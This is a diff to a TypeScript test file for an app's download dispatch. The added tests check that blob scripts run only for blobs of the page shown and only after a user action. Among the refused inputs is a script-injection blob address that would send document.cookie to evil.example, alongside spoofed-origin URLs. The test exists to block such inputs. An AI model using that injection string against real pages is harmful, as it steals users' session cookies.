@@ -5,6 +5,7 @@ import { contentDispositionFileName, plainFileName, uniqueFileName, urlFileName,
 import { MAX_INLINE_BASE64_CHARS } from "../../src/core/functions/inline_saving.ts";
 import type { DownloadReport } from "../../src/fake/downloads.ts";
 import { flush } from "../../src/fake/platform.ts";
+import { SITE } from "./helpers.ts";
 import { type Overrides, startHome } from "./home_helpers.ts";
 
 const FILE = "https://shop.example.com/files/report.pdf";
@@ -17,12 +18,17 @@ function refuseStorage({ platform }: Awaited<ReturnType<typeof startHome>>): voi
 const NOW = Date.UTC(2026, 0, 1);
 
 /** A home screen whose web view asked to download an address, with the reports settled. */
-async function download(url: string, overrides: Overrides = {}, prepare: (home: Awaited<ReturnType<typeof startHome>>) => void = () => {}) {
+async function download(
+  url: string,
+  overrides: Overrides = {},
+  prepare: (home: Awaited<ReturnType<typeof startHome>>) => void = () => {},
+  userAction = true,
+) {
   const home = await startHome(overrides);
   home.platform.assetFiles.set("assets/base64.js", new TextEncoder().encode('save("blobUrlPlaceholder", "blobUrlPlaceholder")'));
   prepare(home);
   const logged = home.platform.log.length;
-  home.events.onDownloadRequest!(home.controller, url);
+  home.events.onDownloadRequest!(home.controller, url, userAction);
   await flush();
   const { platform } = home;
   return {
@@ -86,12 +92,50 @@ describe("download dispatch", () => {
     }
   });
 
-  it("runs the blob script with the address in place of every placeholder", async () => {
-    const blob = "blob:https://shop.example.com/1f2e$&";
-    const { controller, service, platform } = await download(blob);
-    assert.deepEqual(controller.scripts, [`save("${blob}", "${blob}")`]);
+  it("runs the blob script, in the app's own script world, only for a blob of the page shown", async () => {
+    const own = "blob:https://shop.example.com/0b1c-9f3e-4a5d";
+    const { controller, service, platform } = await download(own);
+    assert.deepEqual(controller.scripts, [`save("${own}", "${own}")`]);
+    assert.deepEqual(controller.worlds, ["app"]);
     assert.deepEqual(service.calls, []);
     assert.deepEqual(platform.calls.filter((c) => c.startsWith("permissions")), []);
+
+    // [page shown, blob address]: each is refused with a line, and nothing runs in the page.
+    const refused: [string | null, string][] = [
+      [SITE, 'blob:https://shop.example.com/1";fetch("https://evil.example/?"+document.cookie)//'],
+      [SITE, "blob:https://shop.example.com/1f2e$&"],
+      [SITE, "blob:https://evil.example/0b1c"],
+      [SITE, "blob:https://shop.example.com:8443/0b1c"],
+      [SITE, "blob:https://shop.example.com/"],
+      [SITE, "blob:https://shop.example.com/a/b"],
+      [SITE, "blob:null/0b1c"],
+      ["https://evil.example/", "blob:https://shop.example.com/0b1c"],
+      [null, "blob:https://shop.example.com/0b1c"],
+    ];
+    for (const [page, blob] of refused) {
+      const home = await download(blob, {}, ({ controller }) => (controller.url = page));
+      assert.deepEqual(home.controller.scripts, [], blob);
+      assert.equal(home.console().length, 1, blob);
+      assert.match(home.console()[0]!, /^Download not saved: .* is not a blob of the page shown$/, blob);
+      assert.deepEqual([home.picker.calls, home.service.calls], [[], []], blob);
+    }
+    // The page's origin as browsers write it: the scheme's own port left out, others kept.
+    for (const [page, blob] of [
+      ["https://shop.example.com:443/a", "blob:https://shop.example.com/0b1c"],
+      ["http://127.0.0.1:8080/x?y", "blob:http://127.0.0.1:8080/0b1c"],
+      ["HTTPS://Shop.Example.com/", "blob:https://shop.example.com/0b1c"],
+    ]) {
+      const home = await download(blob!, {}, ({ controller }) => (controller.url = page!));
+      assert.equal(home.controller.scripts.length, 1, page);
+    }
+  });
+
+  it("refuses a download or save no user action asked for, from whatever source", async () => {
+    for (const url of [FILE, "data:text/plain;base64,aGk=", "blob:https://shop.example.com/0b1c"]) {
+      const { controller, service, picker, platform, console } = await download(url, {}, () => {}, false);
+      assert.deepEqual([controller.scripts, service.calls, picker.calls, platform.launched], [[], [], [], []], url);
+      assert.deepEqual(console(), [`Download not saved: ${JSON.stringify(url)} was not asked for by the user`], url);
+    }
   });
 
   it("saves nothing from a blob when its script is missing or fails", async () => {
